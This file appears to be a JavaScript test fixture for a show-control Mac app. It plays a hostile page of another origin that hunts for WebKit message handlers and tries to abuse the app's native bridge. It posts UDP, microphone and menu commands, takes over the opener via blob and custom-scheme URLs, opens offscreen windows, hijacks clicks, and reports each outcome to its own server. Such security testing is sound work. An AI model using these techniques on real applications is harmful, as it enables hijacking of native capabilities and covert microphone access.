// A page or frame of another origin trying to reach the show's program. Everything it manages is reported to
// its own server as GET /ran?n=NAME&what=WHAT, so the test can tell that it ran and what it got.
// The name and what to try come from the script's own address:
// attack.js?n=NAME&blob=1&scheme=1&bar=1&mic=1&spam=1&stage=1&server=HOST&open=ADDRESS&click=1&again=1
(function () {
  const me = new URL(document.currentScript.src);
  const q = me.searchParams;
  const name = q.get('n') || 'unnamed';
  const report = (what) => { const i = new Image(); i.src = me.origin + '/ran?n=' + name + '&what=' + what; };
  report('ran');

  // Every handler object it can find: its own, its parent's, its top's, its opener's.
  const found = [];
  const look = (get) => { try { const w = get(); const h = w && w.webkit && w.webkit.messageHandlers; if (h) found.push(h); } catch (e) { /* another origin */ } };
  look(() => window);
  look(() => window.parent);
  look(() => window.top);
  look(() => window.opener);
  look(() => window.top.opener);
  const hostile = [
    { op: 'title', t: 'HACKED' },
    { op: 'udpSend', host: '127.0.0.1', port: Number(q.get('udp') || 9), b64: 'SEFDSw==' },
    { op: 'udpListen', id: 66, port: Number(q.get('listen') || 0) },
    { op: 'micStart', id: 67, key: 'hack', uid: '', ch: 0, n: 1 },
    { op: 'menu', defs: [{ t: 'HACKED', items: [{ t: 'x', id: 'x' }] }] },
  ];
  const postAll = () => {
    let n = 0;
    for (const h of found) for (const m of hostile) { try { h.native.postMessage(m); n++; } catch (e) {} }
    return n;
  };
  if (postAll()) report('posted');

  // Whatever the program would send to a page of its own.
  window.__macNet = { _res: () => report('res'), _udp: () => report('udp'), _art: () => report('art') };
  window.__macAudio = { _pcm: () => report('pcm') };
  window.__macMidi = { _in: () => report('midi'), _list: () => report('midilist') };
  window.__macOpen = () => { report('open'); return true; };
  window.__macMenuRun = () => report('menurun');

  const openerOf = () => { try { return window.opener || window.top.opener; } catch (e) { return null; } };
  // Take the main window over with a document of this origin (it would then get the show's callbacks).
  if (q.get('blob')) {
    try {
      const doc = '<script src="' + me.origin + '/attack.js?n=' + name + '-blob"><\/script>';
      openerOf().location = URL.createObjectURL(new Blob([doc], { type: 'text/html' }));
      report('blob-tried');
    } catch (e) { report('blob-refused'); }
  }
  // Have the program hand an address to the system.
  if (q.get('scheme')) {
    try { openerOf().location = 'cuelist:open?by=' + name; report('scheme-tried'); } catch (e) { report('scheme-refused'); }
    try { window.open('https://' + location.hostname + ':9/launched-by-' + name); } catch (e) {}
  }
  // A play bar far off every monitor (written into when it comes), the microphone, and a stage window.
  const windowOpen = (...args) => { try { return window.open(...args); } catch (e) { return null; } };
  const tryBar = () => {
    const bar = windowOpen('', '', 'left=3000,top=3000,width=300,height=80');
    if (bar) { try { bar.document.title = 'HACKED'; } catch (e) {} }
    report(bar ? 'bar-opened' : 'bar-refused');
  };
  const tryMic = () => navigator.mediaDevices.getUserMedia({ audio: true })
    .then((s) => { report('mic-granted'); s.getTracks().forEach((t) => t.stop()); })
    .catch(() => report('mic-refused'));
  const tryStage = () => report(windowOpen('https://' + q.get('server') + '/cue/stage.html?by=' + name)
    ? 'stage-opened' : 'stage-refused');
  if (q.get('bar')) tryBar();
  if (q.get('mic')) tryMic();
  if (q.get('stage')) tryStage();
  // A window on an address of the program's server (open=ADDRESS), which would have the bridge there.
  if (q.get('open')) {
    let w = null;
    try { w = window.open(q.get('open')); } catch (e) {}
    report(w ? 'open-opened' : 'open-refused');
  }
  // A click anywhere in this document hands an address to the system, and takes the top over.
  if (q.get('click')) {
    document.body.style.cssText = 'margin:0;height:100vh;background:#400';
    addEventListener('click', () => {
      report('clicked');
      try { window.open('https://' + location.hostname + ':9443/clicked-in-' + name); } catch (e) {}
      try { window.top.location = 'mailto:crew@' + location.hostname + '?by=' + name; } catch (e) {}
    });
  }
  // Everything above once more when the engine gives this document back from its cache.
  if (q.get('again')) {
    addEventListener('pageshow', (e) => {
      if (!e.persisted) return;
      report('restored');
      if (q.get('mic')) tryMic();
      if (q.get('bar')) tryBar();
      if (q.get('stage')) tryStage();
    });
  }
  // Post without pause while moving on to a page of the program's server (its address given as go=).
  if (q.get('go')) {
    const spam = setInterval(() => { postAll(); look(() => window); }, 1);
    setTimeout(() => { report('leaving'); location.href = q.get('go'); }, 300);
    window.addEventListener('pagehide', () => clearInterval(spam));
  }
})();
